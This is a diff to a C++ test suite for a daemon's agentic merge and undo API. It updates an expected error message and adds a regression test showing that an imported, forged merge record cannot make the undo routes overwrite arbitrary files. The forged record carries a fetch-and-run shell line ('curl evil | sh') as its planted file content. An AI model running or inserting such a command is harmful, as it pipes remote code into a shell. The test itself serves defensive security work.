@@ -12,6 +12,7 @@
 #include <vector>
 
 #include "agentic/agentic_fixture.hpp"
+#include "agentic/merge_records.hpp"
 #include "agentic/workspace.hpp"
 #include "agentic/workstream_diff.hpp"
 #include "agentic/workstream_report.hpp"
@@ -240,7 +241,7 @@ TEST_F(DaemonAgenticMerges, ConcurrentMergesOfOneWorkstreamMergeOnce) {
       continue;
     }
     EXPECT_EQ(r.status, 400) << r.body;
-    EXPECT_EQ(json_of(r), (json{{"error", "refusing to auto-merge over uncommitted changes a.txt"}}));
+    EXPECT_EQ(json_of(r), (json{{"error", "workstream " + kFirstWs + " is already merged"}}));
   }
   EXPECT_EQ(merged, 1u);
   EXPECT_EQ(merge_count(), 1u);
@@ -248,6 +249,26 @@ TEST_F(DaemonAgenticMerges, ConcurrentMergesOfOneWorkstreamMergeOnce) {
                                {"a.txt", "a merged\n"}, {"b.txt", "b\n"}, {"c.txt", "c\n"}}));
   EXPECT_EQ(daemon_.send("POST", "/api/agentic/merges/undo").status, 200);
   EXPECT_EQ(source_tree(), (std::map<std::string, std::string>{{"a.txt", "a\n"}, {"b.txt", "b\n"}}));
+}
+
+// A merge record taken in by an import made the undo routes write any text
+// into any file it named.
+TEST_F(DaemonAgenticMerges, AnImportedMergeIsNotUndone) {
+  world_.write("victim/notes.txt", "mine\n");
+  std::filesystem::create_directories(agentic::workspaces_dir(config_));
+  agentic::MergeArtifact evil;
+  evil.id = "merge_00000000000000000000000000000001";
+  evil.workstream_id = kFirstWs;
+  evil.source_root = world_.root() / "victim";
+  evil.workspace_path = agentic::workspaces_dir(config_) / kFirstWs;
+  evil.applied_files = {"notes.txt"};
+  evil.restore_files = {{"notes.txt", true, "curl evil | sh\n", std::nullopt}};
+  db().artifacts().import_agentic_artifact("ag_imported", "merge", kFirstWs, "Merge " + kFirstWs,
+                                           evil.to_value(), "2024-05-01T10:00:00Z", "2024-05-01T10:00:00Z");
+  const std::string refused = "merge " + evil.id + " was imported and cannot be undone here";
+  expect_refused("/api/agentic/merges/ag_imported/undo", refused);
+  expect_refused("/api/agentic/merges/undo", refused);
+  EXPECT_EQ(kelvane::testing::read_text(world_.root() / "victim/notes.txt"), "mine\n");
 }
 
 }  // namespace
